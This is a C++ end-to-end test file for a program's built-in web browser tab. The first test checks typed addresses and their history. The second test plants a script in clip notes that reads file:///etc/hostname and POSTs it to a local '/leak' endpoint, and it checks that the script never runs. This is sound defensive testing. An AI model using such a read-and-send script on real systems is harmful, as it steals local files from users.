// The viewer's "Web Browser" tab in the real program (Qt WebEngine on a
// private X desktop), against a real web server on 127.0.0.1: the welcome
// page, addresses typed into the address box and their history, and a clip
// shown as a page. Each test saves a screenshot of the window and names it
// in the log.
#include <gtest/gtest.h>
#include <unistd.h>

#include <QDir>
#include <QFile>
#include <QImage>
#include <QThread>
#include <memory>

#include "e2e/desktop_session.h"
#include "e2e/window_image.h"
#include "support/local_http_server.h"

namespace scrapwell::e2e {
namespace {

// The colour the test pages paint most of the window in.
constexpr QRgb kPageColour = 0xff1f8a3b;
constexpr char kPageStyle[] = "background: #1f8a3b; display: block; height: 2000px";

class WebBrowserTest : public testing::Test {
 protected:
  void SetUp() override {
    // Only this test's own environment, which the program inherits: Chromium
    // runs no sandbox as root, and frees some objects of its own with a
    // delete of another size, which AddressSanitizer would stop at.
    if (geteuid() == 0) qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
    // Mesa's OpenGL driver, which the web view draws with here, is unloaded
    // before the program's end and leaves allocations whose stacks name no
    // module, so no suppression can name them: the program's leaks are not
    // looked for here (the tab's code is, in the gui tests).
    qputenv("ASAN_OPTIONS", qgetenv("ASAN_OPTIONS") + ":new_delete_type_mismatch=0:detect_leaks=0");
    ASSERT_TRUE(session_.Start()) << session_.error().toStdString();
    ASSERT_TRUE(QDir().mkpath(site()));
    server_ = std::make_unique<LocalHttpServer>(site());
    ASSERT_TRUE(server_->Start()) << "no web server";
  }
  void TearDown() override {
    if (!program_) return;
    DesktopSession::SendSigterm(*program_);
    EXPECT_TRUE(program_->waitForFinished(20000)) << "did not end after SIGTERM";
    EXPECT_EQ(program_->exitCode(), 0);
  }

  QString site() const { return session_.home() + "/site"; }
  QString DataFile(const QString& name) const {
    return session_.data_home() + "/Scrapwell/" + name;
  }
  static QByteArray Read(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
  }

  void StartProgram() {
    program_ = session_.StartProgram();
    ASSERT_TRUE(session_.WaitForMainWindow()) << "no main window";
    window_ = session_.MainWindowId();
    Keys({"windowactivate", "--sync", window_});
    ASSERT_TRUE(DesktopSession::WaitFor(
        [&] { return session_.Run("xdotool", {"getactivewindow"}) == window_; }));
  }
  void Keys(const QStringList& arguments) { session_.Run("xdotool", arguments); }

  // Waits until most of the window is the test pages' colour (a page is
  // shown), saves the window's picture next to the test and logs where.
  bool PageShown(const QString& screenshot_name) {
    QImage shot;
    const bool shown = DesktopSession::WaitFor(
        [&] {
          // The window may be made anew as the view first goes into it.
          shot = WindowImage(session_.display(), session_.MainWindowId());
          int coloured = 0;
          for (int y = 0; y < shot.height(); y += 4) {
            for (int x = 0; x < shot.width(); x += 4) coloured += shot.pixel(x, y) == kPageColour;
          }
          return coloured * 16 > shot.width() * shot.height() / 5;
        },
        std::chrono::seconds(30));
    const QString path = QDir::current().filePath(screenshot_name + ".png");
    shot.save(path);
    std::printf("screenshot: %s\n", qPrintable(path));
    return shown;
  }

  DesktopSession session_;
  std::unique_ptr<LocalHttpServer> server_;
  std::unique_ptr<QProcess> program_;
  QString window_;
};

// Typing an address and Enter, twice: the page is shown and remembered
// once; the welcome page the tab opened with is the user's from the start.
TEST_F(WebBrowserTest, AnAddressTypedTwiceIsShownAndRememberedOnce) {
  QFile page(site() + "/page.html");
  ASSERT_TRUE(page.open(QIODevice::WriteOnly));
  page.write(QString("<title>Scrapwell web test</title><body style=\"margin: 0\">"
                     "<div style=\"%1\">a web page</div>")
                 .arg(kPageStyle)
                 .toUtf8());
  page.close();
  ASSERT_TRUE(session_.MakeStore());
  const QByteArray welcome = Read(DataFile("index.html"));
  ASSERT_TRUE(welcome.contains("Welcome to Scrapwell"));

  StartProgram();
  EXPECT_EQ(Read(DataFile("index.html")), welcome);
  // Into the editor, on to "Comments" and "Web Browser": the tab opens on
  // the welcome page with the focus in its address box.
  const QRect frame = session_.WindowGeometry(window_);
  Keys({"mousemove", "--window", window_, QString::number(frame.width() * 3 / 4),
        QString::number(frame.height() - 60), "click", "1"});
  Keys({"key", "ctrl+Tab", "ctrl+Tab"});
  const QString welcome_address = "file://" + DataFile("index.html");
  ASSERT_TRUE(DesktopSession::WaitFor([&] { return Read(DataFile("_history")).size() > 0; },
                                      std::chrono::seconds(30)))
      << "the welcome page did not load";
  // Qt makes the window anew, with another id, when the web view (drawn
  // through OpenGL) first goes into it; the keys wait for it to be active.
  ASSERT_TRUE(DesktopSession::WaitFor([&] {
    window_ = session_.MainWindowId();
    return session_.Run("xdotool", {"getactivewindow"}) == window_;
  })) << "the window is not active again";

  const QString address = server_->Url("/page.html");
  for (int visit = 1; visit <= 2; ++visit) {
    Keys({"key", "ctrl+a"});
    Keys({"type", "--delay", "10", address});
    Keys({"key", "Return"});
    ASSERT_TRUE(DesktopSession::WaitFor(
        [&] { return server_->RequestedPaths().count("/page.html") == visit; },
        std::chrono::seconds(20)))
        << "visit " << visit << " did not reach the server";
    // Loaded: the history file names it.
    ASSERT_TRUE(DesktopSession::WaitFor(
        [&] { return Read(DataFile("_history")).contains(address.toUtf8()); }));
  }
  EXPECT_TRUE(PageShown("web_browser_typed_address"));
  QThread::msleep(1000);  // the second visit's small local page has loaded by now
  EXPECT_EQ(QString::fromUtf8(Read(DataFile("_history"))),
            welcome_address + "\r\n" + address + "\r\n");
}

// "View as HTML" on comments that hold HTML and a script that would read a
// local file and send it to the server: the HTML is shown, and the server
// hears nothing.
TEST_F(WebBrowserTest, ViewAsHtmlShowsTheCommentsAndTheirScriptReachesNothing) {
  ASSERT_TRUE(session_.MakeStore());
  const QString notes = QString(
                            "<style>b { %1 }</style><b>HTML</b><script>"
                            "fetch('file:///etc/hostname').then(r => r.text())"
                            ".then(t => fetch('%2', {method: 'POST', body: t}))"
                            ".catch(() => fetch('%3'));</script>")
                            .arg(kPageStyle, server_->Url("/leak"), server_->Url("/read-failed"));
  QString quoted = notes;
  session_.Sql("UPDATE CLIPDATA SET NOTES='" + quoted.replace('\'', "''") +
               "' WHERE Name='Welcome to Scrapwell';");

  // The welcome clip is shown at start; "Tools → View as HTML".
  StartProgram();
  Keys({"key", "alt+t"});
  QThread::msleep(300);  // the menu opens
  Keys({"key", "h"});
  EXPECT_TRUE(PageShown("web_browser_view_as_html"));
  QThread::msleep(1500);  // time for a script that did run to reach out
  EXPECT_EQ(server_->RequestedPaths().join(' ').toStdString(), "");
}

}  // namespace
}  // namespace scrapwell::e2e
